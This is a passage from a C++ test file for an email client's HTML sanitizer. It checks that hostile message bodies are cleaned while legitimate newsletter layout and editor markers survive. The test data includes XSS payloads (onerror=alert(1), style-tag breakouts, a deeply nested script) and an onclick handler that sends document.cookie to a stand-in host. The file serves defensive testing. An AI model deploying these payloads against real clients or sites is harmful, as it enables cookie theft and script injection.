        "<style>p{}</styl\x1e"
        "e><img src=x onerror=alert(1)></style>",
        // A prefixed tag is a style element whose content was read as markup.
        "<x:style>p{}<b title=\"</style><img src=x onerror=alert(1)>\">b</b>&lt;/style&gt;<i>c</i></x:style>",
        "<From:style>Subject: B<div class=x>o<[div></From:style>",
    };
    for (const char *markup : hostile) {
        SCOPED_TRACE(markup);
        Message message;
        message.subject = "Re: hi";
        message.setBodyAndHistory(
            QString("<p>Hello</p>") + markup + marker + "<p>quoted</p>" + markup + "</div>", false);
        ASSERT_TRUE(message.history);
        message.processBody();
        ASSERT_TRUE(message.body);
        EXPECT_EQ(disallowedIn(*message.body), QStringList());
        EXPECT_EQ(disallowedIn(*message.history), QStringList());
        EXPECT_TRUE(message.history->startsWith(marker));
        EXPECT_TRUE(HtmlDocument(*message.body).body().text().contains("Hello"));
        EXPECT_TRUE(HtmlDocument(*message.history).body().text().contains("quoted"));

        // A second pass changes nothing.
        HtmlDocument again(*message.body);
        const QString before = again.toHtml();
        EXPECT_FALSE(HtmlSanitizer::sanitize(again)) << before.toStdString() << "\n" << again.toHtml().toStdString();
    }
}

TEST_F(MessageBodyTest, AWellKnownNewsletterKeepsItsLayout)
{
    const QString html = R"(<html><head><style>.x{color:#333}</style></head><body>)"
                         R"(<table width="600" cellpadding="0" bgcolor="#ffffff"><tr><td align="center" class="x">)"
                         R"(<img src="https://cdn.example.com/logo.png" alt="Logo" width="200" height="50">)"
                         R"(<p style="font-size:14px">News of the week</p>)"
                         R"(<a href="https://example.com/read?id=1" data-track="1">Read more</a></td></tr></table>)"
                         R"(<p><a href="https://example.com/unsubscribe">Unsubscribe</a></p></body></html>)";
    Message message;
    message.body = html;
    message.processBody();
    const HtmlDocument document(*message.body);
    EXPECT_EQ(disallowedIn(*message.body), QStringList());
    EXPECT_EQ(document.select("table[width='600'][cellpadding='0'][bgcolor='#ffffff']").size(), 1);
    EXPECT_EQ(document.select("img[alt='Logo'][width='200']").size(), 1);
    EXPECT_EQ(document.select("a[data-track='1']").size(), 1);
    EXPECT_EQ(document.select("head style").size(), 2);
    EXPECT_EQ(message.unsubscribeUrl, "https://example.com/unsubscribe");
}

TEST_F(MessageBodyTest, BodiesTheParserCannotTakeWholeBecomeText)
{
    QString deep;
    for (int i = 0; i < 300; ++i)
        deep += "<div>";
    deep += "deep <script>alert(1)</script> text";
    for (int i = 0; i < 300; ++i)
        deep += "</div>";
    deep += "<p>after the nesting</p>";

    QString large = "<p>start</p>";
    while (large.size() <= 17 * 1024 * 1024)
        large += "<p>filler text &amp; more</p>";
    large += "<p>the end</p>";

    for (const QString &html : { deep, large }) {
        ExpectLog logged("orvanta.system", "shown as text");
        Message message;
        message.body = html;
        message.processBody();
        ASSERT_TRUE(message.body);
        EXPECT_FALSE(message.body->contains("<script"));
        EXPECT_TRUE(message.body->contains(html == deep ? "after the nesting" : "the end"));
        EXPECT_TRUE(message.body->startsWith("<!DOCTYPE html><html><head><meta name=\"viewport\""));
    }
}

TEST_F(MessageBodyTest, TheSentDraftPathKeepsOurMarkersButNoClicks)
{
    const QString html
        = R"x(<p>Hi <span class="data-ov-var" onclick="selectOvVar(this);" data-ov-var-name="first">Name</span>)x"
          R"x( <span class="data-ov-var" onclick="fetch('//x.example/'+document.cookie)">Other</span></p>)x"
          R"(<img id="ov-inline-id-a1" data-ov-attachment-id="a1" src="cid:a1">)"
          R"(<div class="ov-preview-div data-ov-attachment" id="data-ov-attachment-id-a2">card</div>)";
    for (const bool keepClicks : { false, true }) {
        Message message;
        message.sent = true;
        message.body = html;
        HtmlDocument document(html);
        message.sanitize(document, HtmlSanitizer::Options { .keepPlaceholderClicks = keepClicks });
        message.reconstructBody(document);
        const HtmlDocument result(*message.body);
        EXPECT_EQ(result.select("span.data-ov-var[data-ov-var-name='first']").size(), 1);
        // Only the editor's own handler, and only when asked for.
        EXPECT_EQ(result.select("span[onclick]").size(), keepClicks ? 1 : 0);
        EXPECT_EQ(
            result.select("span[onclick='selectOvVar(this);'][data-ov-var-name='first']").size(), keepClicks ? 1 : 0);
        EXPECT_EQ(result.select("img#ov-inline-id-a1[data-ov-attachment-id='a1'][src='cid:a1']").size(), 1);
        EXPECT_EQ(result.select("div.ov-preview-div.data-ov-attachment#data-ov-attachment-id-a2").size(), 1);
    }
}

} // namespace
